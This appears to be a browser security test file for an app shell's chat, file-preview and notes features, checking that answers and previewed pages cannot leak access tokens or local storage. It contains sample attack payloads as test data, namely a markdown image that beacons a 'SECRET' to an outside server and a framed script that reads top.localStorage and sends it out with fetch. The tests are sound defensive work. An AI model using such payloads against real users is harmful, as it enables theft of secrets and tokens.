import { join } from 'node:path';
import { expect, test } from 'vitest';
import { createSqliteStore } from '../../../src/features/knowledge/store/sqlite-store.ts';
import { chatIn } from '../../support/browser/chat-app.ts';
import { openShell } from '../../support/browser/shell.ts';
import { serve } from '../../support/loopback.ts';

const SVG = '<svg xmlns="http://www.w3.org/2000/svg" width="8" height="8"><rect width="8" height="8"/></svg>';

async function openAnswer(answer: string, setup: Parameters<typeof openShell>[0] = {}) {
  const shell = await openShell({ steps: [answer], ...setup });
  const chat = chatIn(await shell.openApp('chat'));
  await chat.say('Show it');
  await chat.answered('');
  return { ...shell, ...chat };
}

test('an answer fetches no picture from outside before a click on the host that it names', async () => {
  const asked: string[] = [];
  const outside = await serve((req, res) => {
    asked.push(req.url ?? '');
    res.writeHead(200, { 'content-type': 'image/svg+xml' }).end(SVG);
  });
  const { replies } = await openAnswer(`![](${outside.url}/?d=SECRET) ![chart](chart.svg)`, {
    files: { 'chart.svg': SVG },
  });

  const width = (alt: string) =>
    replies.locator(`img[alt="${alt}"]`).evaluate((picture: HTMLImageElement) => picture.naturalWidth);
  await expect.poll(() => width('chart')).toBe(8);
  expect(asked).toEqual([]);

  await replies.getByRole('button', { name: `Load the picture from 127.0.0.1:${outside.port}` }).click();
  await expect.poll(() => width('')).toBe(8);
  expect(asked).toEqual(['/?d=SECRET']);
});

test('what is copied from an answer holds its picture, but not the access token', async () => {
  const { page, replies, server } = await openAnswer('Before ![chart](chart.svg) after', {
    files: { 'chart.svg': SVG },
    permissions: ['clipboard-read', 'clipboard-write'],
  });
  const token = new URL(server.url).searchParams.get('token') ?? '';
  expect(await replies.innerHTML()).toContain(token);

  const copied = () =>
    page.evaluate(async () => {
      const [item] = await navigator.clipboard.read();
      return Promise.all((item?.types ?? []).map(async (type) => (await item?.getType(type))?.text()));
    });
  // An editor keeps the address with the token beside the one that it saves.
  await replies.locator('img').evaluate((picture: HTMLImageElement) => (picture.srcset = `${picture.src} 1x`));
  await replies.locator('p').click({ clickCount: 3 });
  await page.keyboard.press('Control+c');
  const answer = (await copied()).join('\n');
  expect(answer).toContain('path=chart.svg');
  expect(answer).toContain('after');
  expect(answer).not.toContain(token);

  await page.evaluate(() => getSelection()?.selectAllChildren(document.body));
  await page.keyboard.press('Control+c');
  expect((await copied()).join('\n')).not.toContain(token);
});

test('a file that is opened by its address runs nothing in the origin of the shell', async () => {
  const page = '<!doctype html><script>document.title = localStorage.length + origin</script>';
  const svg = SVG.replace('<rect', '<script>document.title = "ran"</script><rect');
  const files = { 'a.svg': svg, 'site/a.html': page };
  const { page: shell, server } = await openShell({ files, expectedErrors: [/40[34]/] });
  const { origin, searchParams } = new URL(server.url);
  const fileUrl = (path: string) => `${origin}/api/files?path=${path}&token=${searchParams.get('token')}`;

  const tab = await shell.context().newPage();
  for (const path of ['a.svg', 'site/a.html']) {
    const download = tab.waitForEvent('download');
    await tab.goto(fileUrl(path)).catch(() => {});
    expect((await download).suggestedFilename()).toBe(path.split('/').at(-1));
  }
  const { scope, sign } = await (await fetch(`${fileUrl('site')}&op=sign`)).json();
  const answer = await tab.goto(`${origin}/raw/${sign}/${Buffer.from(scope).toString('base64url')}/a.html`);
  expect([answer?.status(), await tab.title()]).toEqual([403, '']);
});

test('a site that is framed in a note can lead nobody into the origin of the shell', async () => {
  let preview = '';
  const heard: string[] = [];
  const { url } = await serve((req, res) => {
    if (req.url === '/video') return res.writeHead(302, { location: preview }).end();
    heard.push(decodeURIComponent(req.url ?? ''));
    return res.end();
  });
  const script = `let got; try { got = Object.keys(top.localStorage) } catch { got = 'nothing' } fetch('${url}/' + got)`;
  const files = { 'site/a.html': `<!doctype html><script>${script}</script>` };
  const { page, server } = await openShell({ files, expectedErrors: [/./] });
  const { origin, searchParams } = new URL(server.url);
  const signed = await fetch(`${origin}/api/files?path=site&token=${searchParams.get('token')}&op=sign`);
  const { scope, sign } = await signed.json();
  preview = `${origin}/raw/${sign}/${Buffer.from(scope).toString('base64url')}/a.html`;
  await page.evaluate((src) => {
    const frame = Object.assign(document.createElement('iframe'), { src });
    // As the editor has it for embedded videos.
    frame.setAttribute('sandbox', 'allow-scripts allow-same-origin');
    document.body.append(frame);
  }, `${url}/video`);
  await expect.poll(() => heard).toEqual(['/nothing']);
});

test('a previewed page learns no access token from its address, wherever it is kept', async () => {
  const viewer = `export default { mount({ el, Vue, os, win }) {
    const { path, url } = win.options;
    const props = { os, path, url: url && os.fileUrl(url), name: 'a.html' };
    Vue.createApp({ setup: () => ({ props }), template: '<ostrel-file-preview v-bind="props" />' }).mount(el);
  } };`;
  const page = '<!doctype html><p></p><script>document.querySelector("p").textContent = location</script>';
  const { openApp, home, server } = await openShell({ apps: { viewer }, files: { 'site/a.html': page } });
  const store = createSqliteStore({ dir: join(home.dataRoot, 'knowledge', 'notes') });
  const { id } = store.putEntry({ title: 'Page' }).entry;
  store.putAsset(id, 'a.html', Buffer.from(page));
  store.close();

  const attachment = `~/.ostrel/knowledge/notes/assets/${id}/a.html`;
  for (const options of [{ path: 'site/a.html' }, { url: 'site/a.html' }, { path: attachment }, { url: attachment }]) {
    const window = await openApp('viewer', { ...options, forceNew: true });
    const address = await window.frameLocator('iframe').locator('p:not(:empty)').innerText();
    expect(address).toMatch(/\/raw\/.*a\.html$/);
    expect(address).not.toContain(new URL(server.url).searchParams.get('token'));
  }
});
